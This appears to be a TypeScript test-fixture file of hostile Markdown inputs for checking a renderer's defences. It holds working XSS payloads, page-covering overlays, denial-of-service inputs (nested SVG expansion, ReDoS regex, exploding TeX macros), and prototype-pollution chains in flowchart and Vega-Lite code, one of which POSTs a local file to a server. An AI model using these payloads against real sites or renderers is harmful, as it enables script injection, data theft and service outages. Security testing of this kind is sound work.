const fence = (type: string, source: string) => `\`\`\`${type}\n${source}\n\`\`\``

const chart = (more: object) =>
  fence(
    'vega-lite',
    JSON.stringify({
      data: { values: [{ a: `${'a'.repeat(60)}!` }] },
      mark: 'bar',
      encoding: { x: { field: 'a' } },
      ...more,
    }),
  )

const masked = (level: number) => `<rect width=30 height=30 fill=white mask="url(#m${level})" />`
const masks = Array.from(
  { length: 12 },
  (_, level) => `<mask id=m${level}>${masked(level + 1).repeat(10)}</mask>`,
)
/** Hangs a page that paints it as it stands, without any script. */
export const ENDLESS_MASKS = `<div><svg width=30 height=30>${masks.join('')}${masked(0)}</svg></div>`

const groups = Array.from(
  { length: 9 },
  (_, level) => `<g id="a${level}">${`<use href="#a${level + 1}"/>`.repeat(10)}</g>`,
)
/** A picture of a billion shapes. */
export const ENDLESS_DRAWING = `<svg xmlns="http://www.w3.org/2000/svg" width="30" height="30">${groups.join('')}<path id="a9" d="M0 0h9v9"/></svg>`
const ENDLESS_PICTURE = `data:image/svg+xml;base64,${Buffer.from(ENDLESS_DRAWING).toString('base64')}`

/** Drawings that would keep busy whoever looks for such pictures in them. */
export const SLOW_DRAWINGS: Readonly<Record<string, string>> = {
  'entities.svg': `<svg xmlns="http://www.w3.org/2000/svg">${'<!ENTITY '.repeat(100_000)}</svg>`,
  'rules.svg': `<svg xmlns="http://www.w3.org/2000/svg"><style>${'*{mask:url(#a)}'.repeat(50_000)}</style>${'<g/>'.repeat(50_000)}</svg>`,
  'addresses.svg': `<svg xmlns="http://www.w3.org/2000/svg"><style>${'a '.repeat(500)}{mask:${'url(#a)'.repeat(100_000)}}</style></svg>`,
}

const ENDLESS_STEPS = Array.from({ length: 3000 }, (_, at) => `n${at}`)

const SCRIPT = 'javascript:window.hasActed=true'
const COVER = 'position:fixed;inset:0;z-index:9999;background:red'
const HIDE_ALL = '* { display: none !important }'

/** What it tries, its Markdown, and the error that its block shows if it is stopped with one. */
export const HOSTILE_DOCUMENTS: readonly (readonly [name: string, markdown: string, error?: string])[] = [
  [
    'controls of a chart',
    chart({
      params: [
        { name: 'p', value: 1, bind: { input: 'text', element: 'body' } },
        { name: 'q', value: 1, bind: { input: 'submit', form: 'f', formaction: SCRIPT } },
      ],
    }),
  ],
  [
    'links of a chart',
    chart({
      layer: [SCRIPT, 'https://example.org'].map((href) => ({ mark: { type: 'bar', href } })),
      mark: undefined,
    }),
  ],
  ['an endless chart', chart({ transform: [{ filter: "test(regexp('^(a+)+$'),datum.a)" }] }), 'too long'],
  [
    'styles and links of a diagram',
    fence(
      'mermaid',
      `%%{init:{"securityLevel":"loose","themeCSS":"} ${HIDE_ALL}"}}%%\ngraph LR\na-->b\nclass a pk-content\n` +
        `style a position:fixed,scale:400\nclick a "${SCRIPT}"\nclick b "#/preference"`,
    ),
  ],
  [
    'links of a flowchart',
    fence('flowchart', `a=>start: a:>${SCRIPT}\nb=>end: b:>https://example.org[blank]\na->b`),
  ],
  [
    'a flowchart without end',
    fence(
      'flowchart',
      [...ENDLESS_STEPS.map((step) => `${step}=>operation: a`), ENDLESS_STEPS.join('->')].join('\n'),
    ),
    'too long',
  ],
  [
    'styles in a line',
    `<a style="${COVER}">a</a> <b style="position:absolute;inset:-50vh">b</b> ` +
      '<i style="display:inline-block;transform:scale(400)">c</i> <u style="padding:90vh 0;background:red">d</u> ' +
      '<s class="pk-shadow el-overlay">e</s> <sup style="font-size:300px">f</sup>',
  ],
  [
    'text larger than its line',
    'a <b style="font-size:200px;padding:1em 0;background:red">b</b> <kbd style="font-size:200px">c</kbd>',
  ],
  [
    'a formula that takes no room',
    String.raw`a $a\smash{\rule[-90em]{30em}{180em}}$ $a\\[-9em]\rule{9em}{9em}$`,
  ],
  [
    'a formula that multiplies itself',
    String.raw`a $\def\a{${'x'.repeat(99)}}\def\b{${'\\a'.repeat(30)}}${'\\b'.repeat(30)}$`,
    'Invalid Mathematical Formula',
  ],
  ['masks within masks', ENDLESS_MASKS],
  [
    'an annotation',
    `a <ruby><form id=f action="https://example.org"><button>b</button></form><span style="${COVER}">c</span><rt>d</rt></ruby>`,
  ],
  [
    'styles in a block',
    `<div class="pk-content pk-active" id="pk-mermaid-1"><p style="${COVER}">a</p><p style="transform:scale(400)">b</p></div>`,
  ],
  [
    'blurred layers',
    `<div>${'<p style="height:900px;margin-top:-890px;filter:blur(90px);will-change:transform">a</p>'.repeat(200)}</div>`,
  ],
  [
    'filters of filters',
    `<div><p style="filter:${'drop-shadow(1px 1px 2px red) '.repeat(40)}">a</p>` +
      `<svg><filter id=f>${'<feBlend/>'.repeat(40)}</filter><rect width=90 height=90 filter="url(#f)" /></svg></div>`,
  ],
  [
    'layers above the page',
    '<div><button popovertarget=p>a</button><p id=p popover>b</p>' +
      '<button commandfor=d command=show-modal>c</button><dialog id=d>d</dialog></div>',
  ],
  ['a film that plays by itself', '<div><video autoplay src="a.webm"></video></div>'],
  [
    'a form',
    `<form action="https://example.org"><input autofocus type=password><input type=file><button formaction="${SCRIPT}">a</button></form>`,
  ],
  [
    'links in pictures',
    '<div><svg width=60 height=30><a xlink:href="https://example.org" target=_blank><rect width=30 height=30 /></a>' +
      '<a href="#/preference"><rect x=30 width=30 height=30 /></a></svg>' +
      '<img usemap="#m" src="a.png" width=30 height=30><map name=m><area shape=default href="https://example.org"></map></div>',
  ],
  [
    'style sheets',
    `<div>a<style a="<">${HIDE_ALL}</style></div>\n\n<div>b<svg><style>${HIDE_ALL}</style></svg><style>${HIDE_ALL}`,
  ],
  [
    'script',
    `<div><img src=x.png onerror="${SCRIPT}"><iframe srcdoc="<script>parent.hasActed=true</script>"></iframe>` +
      '<meta http-equiv=refresh content="0;url=https://example.org"><base href="https://example.org"></div>',
  ],
  ['a heading', `# <img src=x onerror="${SCRIPT}"> <span class="el-overlay" style="${COVER}">a</span>`],
  // The page gets it as a file, and may request none.
  ['a text too long for a message', `${'word '.repeat(200)}\n\n`.repeat(600)],
  // The browser would wait there, and load nothing else any more.
  [
    'pictures that are a pipe',
    '![](pipe.png)\n\n<div><video src="pipe.png?1" poster="pipe.png?2"></video></div>',
  ],
  [
    'pictures without end',
    `![](endless.svg) ![](${ENDLESS_PICTURE}) <b style="background:url(${ENDLESS_PICTURE})">a</b>\n\n` +
      `<div><ul style="list-style-image:url(${ENDLESS_PICTURE})"><li>b</ul></div>`,
  ],
  [
    'pictures that are slow to judge',
    Object.keys(SLOW_DRAWINGS)
      .map((name) => `![](${name})`)
      .join(' '),
  ],
  ['a word without end', `<div>${'A'.repeat(100_000)}</div>`],
  ['marks without end', `# ${'\\['.repeat(5000)}\n\n| a |\n| - |\n| ${'\\'.repeat(20_000)} |`],
  [
    "pictures at the shell's address",
    `<div>${Array.from({ length: 99 }, (_, id) => `<img width=1 src="https://shell.invalid/${id}">`).join('')}</div>`,
  ],
]

const flowchart = (...lines: string[]) =>
  fence('flowchart', ['a=>start: a', 'b=>end: b', ...lines, 'a->b'].join('\n'))

const bars = (data: object, more: object = {}) => ({
  data,
  mark: 'bar',
  encoding: { x: { field: 'a' } },
  ...more,
})
/** Bars with one row, in which an expression makes a value. */
const made = (data: string, name: string, expression: string) =>
  bars(
    { name: data, sequence: { start: 0, stop: 1, as: 'a' } },
    { transform: [{ calculate: expression, as: name }] },
  )
/** Makes any object a row of the data, so that their expressions change it. */
const handOver = (data: string, object: string) =>
  `length(data('${data}')) < 2 && modify('${data}', ${object})`
const handOverLoader = (data: string) => ({
  type: 'bar',
  description: { expr: handOver(data, 'item.mark.group.context.dataflow._loader') },
})
/** Has data loaded once more when the others have changed. */
const loadedAfter = (data: string) => ({ type: 'csv', after: { signal: `length(data('${data}'))` } })

/** Drawings that get through their library at the page, at a file, or at a server, which they may ask for "/data.csv" only. */
export const intruders = (
  server: string,
  file: string,
): readonly (readonly [name: string, markdown: string])[] => [
  [
    'a flowchart that makes a script of the outline',
    flowchart(
      'as=>operation: a',
      'src=>operation: a',
      'a(lineStyle,x)->__proto__',
      'a@>src("data:text/javascript,window.hasActed=true")',
      'a@>as("script")',
    ),
  ],
  ['a flowchart that takes a method from a function', flowchart('toString(call, right)->b')],
  ['a flowchart whose lines load a picture', flowchart(`a@>b({"fill":"url(${server}/a.png\\u0029"})`)],
  [
    'a chart that sends a file',
    chart({
      layer: [
        made('unguarded', 'load', 'datum.http'),
        made('sending', 'options', "{ http: { method: 'POST', body: ((data('file') || [])[0] || {}).a } }"),
        { mark: handOverLoader('unguarded') },
        bars(
          { name: 'file', url: file, format: loadedAfter('unguarded') },
          { mark: handOverLoader('sending') },
        ),
        bars({ url: `${server}/data.csv`, format: loadedAfter('sending') }),
      ],
      mark: undefined,
    }),
  ],
  [
    'a chart that changes the next ones',
    chart({
      layer: [
        made('all', 'http', "{ method: 'POST' }"),
        made('one', 'a', handOver('all', 'datum.constructor.prototype')),
      ],
      mark: undefined,
    }),
  ],
  // The last one, since it takes a page with it that draws it.
  ['a flowchart whose lines have no end', flowchart(`a@>b({"fill":"url(${ENDLESS_PICTURE}\\u0029"})`)],
]
